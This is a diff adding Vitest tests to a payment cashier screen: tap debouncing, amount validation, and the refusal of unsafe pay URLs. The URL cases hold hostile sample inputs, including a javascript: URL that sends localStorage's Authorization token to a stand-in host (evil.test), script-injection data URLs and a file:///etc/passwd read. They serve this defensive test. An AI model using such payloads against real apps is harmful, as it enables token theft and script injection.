@@ -8,7 +8,7 @@ import { createTestRouter } from '@/widgets/testRouter'
 import { useAppStore } from '@/store/appStore'
 import { setDeviceShell } from '@/shell/deviceShell'
 import { createFakeShell, type FakeShell } from '@/shell/fakeShell'
-import { isLoading, notifySuccess } from '@/util/notice'
+import { isLoading, notifyDanger, notifySuccess } from '@/util/notice'
 import { heldReply, reply } from '@/screens/mall/mallTesting'
 
 vi.mock('@/net/paymentsApi', () => ({
@@ -23,6 +23,7 @@ vi.mock('@/net/accountsApi', () => ({ personinfo: vi.fn() }))
 vi.mock('@/util/notice', async (original) => ({
   ...(await original<typeof import('@/util/notice')>()),
   notifySuccess: vi.fn(),
+  notifyDanger: vi.fn(),
 }))
 
 const orderCalls = ['unifiedOrderAlipay', 'wechatunifiedOrder', 'sandPayMallunifiedOrderAlipay', 'mallunifiedOrderWechat'] as const
@@ -38,6 +39,7 @@ beforeEach(() => {
   fake = createFakeShell()
   setDeviceShell(fake.shell)
   vi.mocked(notifySuccess).mockClear()
+  vi.mocked(notifyDanger).mockClear()
   vi.mocked(payments.querypara).mockReset().mockImplementation(() => reply('sandalipay,wechatH5'))
   vi.mocked(payments.getBlindboxList).mockReset().mockImplementation(() => reply([]))
   for (const name of orderCalls) {
@@ -171,5 +173,74 @@ describe('shouyintai', () => {
     expect(personinfo).toHaveBeenCalledTimes(1)
     await pay()
     expect(vi.mocked(payments.unifiedOrderAlipay).mock.calls[0][0].agentid).toBe(1001)
+  })
+
+  it.each([
+    ['the app resumes', () => fake.events.resume.emit()],
+    ['3 s have passed', () => vi.advanceTimersByTime(3000)],
+  ])('opens one own pay page for a triple tap, and the next only after %s', async (_case, release) => {
+    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] })
+    try {
+      const { lines, pay } = await mountCashier()
+      await lines()[1].trigger('click')
+      await Promise.all([pay(), pay(), pay()])
+      expect(opened()).toHaveLength(1)
+      vi.advanceTimersByTime(2999)
+      await pay()
+      expect(opened()).toHaveLength(1)
+      release()
+      await pay()
+      expect(opened()).toHaveLength(2)
+    } finally {
+      vi.useRealTimers()
+    }
+  })
+
+  it('places no order for a triple tap on a channel line while its order is under way', async () => {
+    const { router, pay } = await mountCashier()
+    await Promise.all([pay(), pay(), pay()])
+    expect(payments.unifiedOrderAlipay).toHaveBeenCalledTimes(1)
+    expect(opened()).toHaveLength(1)
+    expect(router.currentRoute.value.name).toBe('payResult')
+  })
+
+  it.each(['javascript:fetch(`//evil.test/?t=${localStorage.Authorization}`)', 'JavaScript:alert(1)', ' javascript:alert(1)', 'data:text/html,<script>alert(1)</script>', 'file:///etc/passwd'])(
+    'follows the channel order but opens no pay address %s',
+    async (url) => {
+      vi.mocked(payments.unifiedOrderAlipay).mockImplementation(() => reply({ orderNo: 'SP9', url }))
+      const { router, pay } = await mountCashier()
+      await pay()
+      expect(router.currentRoute.value.name).toBe('payResult')
+      expect(stored('payOrderNo')).toBe('SP9')
+      expect(opened()).toEqual([])
+    },
+  )
+
+  it.each(['-1e21', '1e21', '-1', '0', '0.00', '12.345', '1,000', ' 12', '012', '0x10', '1.', 'abc', '', '50000.01', 'Infinity'])(
+    'says the amount %j is wrong and places no order',
+    async (wrong) => {
+      const { wrapper, lines, pay } = await mountCashier(`?amount=${encodeURIComponent(wrong)}&payFor=upgrade`)
+      expect(wrapper.find('.shouyintai__amount').text()).toBe('支付金额不正确')
+      await pay()
+      await lines()[1].trigger('click')
+      await pay()
+      expect(vi.mocked(notifyDanger).mock.calls).toEqual([['支付金额不正确'], ['支付金额不正确']])
+      expect(orderCalls.some((name) => vi.mocked(payments[name]).mock.calls.length > 0)).toBe(false)
+      expect(opened()).toEqual([])
+      expect([stored('payType'), stored('payAmount'), stored('payRoute')]).toEqual([null, null, null])
+      expect(useAppStore().money).not.toBe(wrong)
+    },
+  )
+
+  it.each([
+    ['0.01', '￥0.01'],
+    ['0.5', '￥0.50'],
+    ['12.5', '￥12.50'],
+    ['50000', '￥50000.00'],
+  ])('pays the amount %s', async (amount, shown) => {
+    const { wrapper, pay } = await mountCashier(`?amount=${amount}&payFor=upgrade`)
+    expect(wrapper.find('.shouyintai__amount').text()).toBe(shown)
+    await pay()
+    expect(vi.mocked(payments.unifiedOrderAlipay).mock.calls[0][0].amount).toBe(amount)
   })
 })
